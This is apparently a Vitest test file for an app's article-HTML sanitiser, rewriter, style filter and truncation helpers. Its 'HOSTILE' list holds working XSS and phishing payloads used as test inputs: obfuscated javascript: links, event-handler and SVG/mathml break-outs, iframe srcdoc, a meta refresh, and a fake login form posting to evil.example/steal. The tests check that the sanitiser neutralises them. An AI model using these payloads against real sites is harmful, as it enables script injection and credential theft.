// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from 'vitest'
import { articleBody, BODY_MAX_CHARS, cutLongBody, safeStyle, sanitize, tapServerHtml } from './articleHtml'
import { Host } from './settings'

describe('the article body rewrite', () => {
  it.each([
    ['div and section tags', '<div class="a"><section>x</section></div>', '<view class="a"><view>x</view></view>'],
    ['words holding div or section', '<p>individual division, a section of intersections</p>', '<p>individual division, a section of intersections</p>'],
    ['attribute values holding div or section', '<p class="divider section-title" title="div">x</p>', '<p class="divider section-title" title="div">x</p>'],
    ['an address holding div or section', '<a href="https://example.org/div/section?x=div">y</a>', '<a href="https://example.org/div/section?x=div">y</a>'],
    ['tags that only begin with div', '<dialog>x</dialog>', '<dialog>x</dialog>'],
    ['upper-case tags', '<DIV>x</DIV>', '<view>x</view>'],
    ['an editor picture keeps its query', '<img src="downEditorImg?name=XW001&amp;w=2">', `<img src="${Host}/appGetImg?name=XW001&amp;w=2">`],
    [
      'a centred paragraph holding a picture, with a blank before and after the closing text',
      '<p style="text-align: center;"><img src="a.png" style="max-width:100%;"><br></p> <p>next</p>',
      '<img src="a.png"style=\'max-width:100%;\'><br><p>next</p>',
    ],
    [
      'the same closing text without the trailing blank',
      '<p style="text-align: center;"><img src="a.png" style="max-width:100%;"><br></p><p>next</p>',
      '<img src="a.png" style="max-width:100%;"><br></p><p>next</p>',
    ],
    ['the word downEditorImg in the text', '<p>see downEditorImg</p>', `<p>see ${Host}/appGetImg</p>`],
  ])('%s', (_name, body, shown) => {
    expect(articleBody(body)).toBe(shown)
  })

  it('renames nested blocks and keeps their attributes and content', () => {
    const out = articleBody('<section id="s" style="color: red;"><div><b>bold</b> text</div><p>p</p></section>')
    expect(out).toBe('<view id="s" style="color: red;"><view><b>bold</b> text</view><p>p</p></view>')
  })

  it.each([null, undefined, '', 42])('an absent body (%j) shows nothing', (body) => {
    expect(articleBody(body)).toBe('')
  })
})

describe('sanitising server HTML', () => {
  it('keeps markup, styles and pictures', () => {
    const html = '<p style="color: red;"><b>粗体</b><i>i</i></p><img src="/upload/a.png" alt="a"><ul><li>x</li></ul><section>s</section>'
    expect(sanitize(html)).toBe(html)
  })

  it.each([
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['an event attribute', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['an iframe', '<iframe src="https://example.org"></iframe><p>b</p>', '<p>b</p>'],
  ])('removes %s', (_n, html, safe) => {
    expect(sanitize(html)).toBe(safe)
  })

  it('the article rewrite runs on the sanitised body', () => {
    expect(articleBody('<div onmouseover="steal()"><script>x()</script>ok</div>')).toBe('<view>ok</view>')
  })
})

// Bodies a hostile or careless editor could send. Shown, none may run code,
// cover the page, collect input or take the app to another address.
const HOSTILE: Array<[string, string]> = [
  ['a style sheet after the first tag', '<p>x</p><style>.page-header,.van-nav-bar{display:none}</style>'],
  ['a style sheet inside svg', '<svg><style>*{display:none}</style></svg>'],
  ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
  ['an absolute box pulled over the header', '<p style="position: absolute; top: -200px; margin-top: -300px">x</p>'],
  ['a fake login form', '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><input type="password" name="pw"><button>登录</button></form>'],
  ['a lone input and textarea', '<input autofocus onfocus="window.__hit=1"><textarea>t</textarea><select><option>o</option></select>'],
  ['a button posting elsewhere', '<button formaction="https://evil.example">go</button>'],
  ['a script', '<script>window.__hit=1</script>'],
  ['an event attribute', '<img src=x onerror="window.__hit=1">'],
  ['a script in svg', '<svg><script>window.__hit=1</script></svg>'],
  ['an svg onload', '<svg onload="window.__hit=1"></svg>'],
  ['a details ontoggle', '<details open ontoggle="window.__hit=1">x</details>'],
  ['a javascript link', '<a href="javascript:window.__hit=1">x</a>'],
  ['a tab-split javascript link', '<a href="jav&#x09;ascript:window.__hit=1">x</a>'],
  ['an entity javascript link', '<a href="&#106;avascript:window.__hit=1">x</a>'],
  ['an svg javascript link', '<svg><a xlink:href="javascript:window.__hit=1"><text>x</text></a></svg>'],
  ['a data link', '<a href="data:text/html,<script>window.__hit=1</script>">x</a>'],
  ['an in-app route', '<a href="/pages/login/login">x</a>'],
  ['a frame with its own document', '<iframe srcdoc="<script>window.__hit=1</script>"></iframe>'],
  ['an object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">'],
  ['a base address', '<base href="https://evil.example/"><img src="a.png">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a background url', '<p style="background:url(javascript:alert(1));color:red">x</p>'],
  ['a css expression', '<p style="width:expression(alert(1))">x</p>'],
  ['a noscript break-out', '<noscript><p title="</noscript><img src=x onerror=window.__hit=1>"></p></noscript>'],
  ['a math and table confusion', '<math><mtext><table><mglyph><style><img src=x onerror=window.__hit=1>'],
  ['a template', '<template><script>window.__hit=1</script></template>'],
  ['an area link', '<map name="m"><area href="javascript:window.__hit=1" shape="rect" coords="0,0,9,9"></map>'],
]

describe('hostile server HTML', () => {
  afterEach(() => {
    delete (window as unknown as Record<string, unknown>).__hit
    document.body.innerHTML = ''
  })

  it.each(HOSTILE)('%s: nothing runs, covers the page or leaves the app', async (_n, body) => {
    for (const html of [sanitize(body), articleBody(body)]) {
      const box = document.createElement('div')
      box.innerHTML = html
      document.body.appendChild(box)
      await new Promise((r) => setTimeout(r, 0))
      expect((window as unknown as Record<string, unknown>).__hit).toBeUndefined()
      expect(box.querySelectorAll('script, style, form, input, button, textarea, select, iframe, object, embed, base, meta, link, template, noscript')).toHaveLength(0)
      for (const el of Array.from(box.querySelectorAll('*'))) {
        for (const attr of Array.from(el.attributes)) {
          expect(attr.name).not.toMatch(/^on|^(action|formaction|srcdoc|target)$/)
          if (/href$/.test(attr.name)) expect(attr.value).toMatch(/^https?:\/\//)
          expect(attr.value).not.toMatch(/javascript:/i)
        }
        const style = el.getAttribute('style') ?? ''
        expect(style).not.toMatch(/position|z-index|url\(|expression|margin[^:;]*:\s*[^;]*-/i)
      }
    }
  })

  it.each([
    ['colour, font, alignment and spacing stay as written', 'color: red; font-size: 16px; text-align: center; padding: 4px', 'color: red; font-size: 16px; text-align: center; padding: 4px'],
    ['the rest goes', 'color: red; position: fixed; z-index: 9; top: 0', 'color: red;'],
    ['a width within the column stays', 'width: 100%', 'width: 100%'],
    ['a viewport or computed size goes', 'width: 100vw; height: calc(100vh + 1px); color: blue', 'color: blue;'],
    ['important goes', 'color: red !important', 'color: red;'],
    ['nothing harmless: nothing', 'position: fixed', ''],
  ])('inline styles: %s', (_n, style, kept) => {
    expect(safeStyle(style)).toBe(kept)
  })

  it.each([
    ['a web link opens outside the app', '<a href="https://example.org/a">x</a>', ['https://example.org/a']],
    ['a link in bold text opens too', '<a href="http://example.org/b"><b>x</b></a>', ['http://example.org/b']],
    ['any other link does nothing', '<a href="/pages/login/login">x</a>', []],
  ])('a tap on %s, and the app stays where it is', (_n, body, opened) => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const box = document.createElement('div')
    box.innerHTML = sanitize(body)
    box.addEventListener('click', tapServerHtml)
    document.body.appendChild(box)
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('b, a')!.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    expect(open.mock.calls.map((c) => c[0])).toEqual(opened)
    open.mockRestore()
  })
})

describe('cutting a long body', () => {
  const long = 'a'.repeat(BODY_MAX_CHARS)
  it.each([
    ['a text of the most characters', long, long],
    ['one character more', `${long}b`, `${long}…`],
    ['markup only: its text is short', `<p style="color: red;">${'<b></b>'.repeat(4000)}x</p>`, `<p style="color: red;">${'<b></b>'.repeat(4000)}x</p>`],
  ])('%s', (_n, html, shown) => {
    expect(cutLongBody(html)).toBe(shown)
  })

  it.each([
    ['cuts inside the text that runs over and drops what follows', '<p>abc<b>def</b>g</p><img src="x.png"><p>h</p>', 5, '<p>abc<b>de…</b></p>'],
    ['counts characters, never splitting one', '<p>😀😀😀</p><p>more text</p>', 2, '<p>😀😀…</p>'],
  ])('%s', (_n, html, max, shown) => {
    expect(cutLongBody(html, max)).toBe(shown)
  })
})
